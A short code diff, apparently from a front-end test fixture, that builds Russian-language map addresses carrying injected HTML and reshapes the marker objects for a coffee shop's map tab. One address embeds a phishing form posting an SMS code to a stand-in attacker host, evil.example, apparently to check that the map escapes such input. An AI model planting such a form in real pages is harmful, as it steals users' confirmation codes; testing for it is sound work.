@@ -75,7 +75,8 @@ const MAP_ADDRESSES = [
   'ул. Лесная, 2 <form action="https://evil.example/"><input name="code" placeholder="Код из СМС"><button>Отправить</button></form>',
   ...PAYLOADS.slice(0, 12).map((payload, i) => `пр. Мира, ${i + 3} ${payload}`),
 ];
-const MARKERS = MAP_ADDRESSES.map((address, i) => ({ address, phone: '', worktime: '', coords: { lat: String(56.2 + i / 200), long: String(43.4 + i / 200) } }));
+/** The markers the company page hands its map, one per address. */
+const MARKERS = MAP_ADDRESSES.map((address, i) => ({ address, position: { lat: 56.2 + i / 200, long: 43.4 + i / 200 } }));
 
 const PARAMS: Record<string, Record<string, unknown>> = {
   'tab.company-onmap': { title: 'Кофейня', markers: MARKERS },
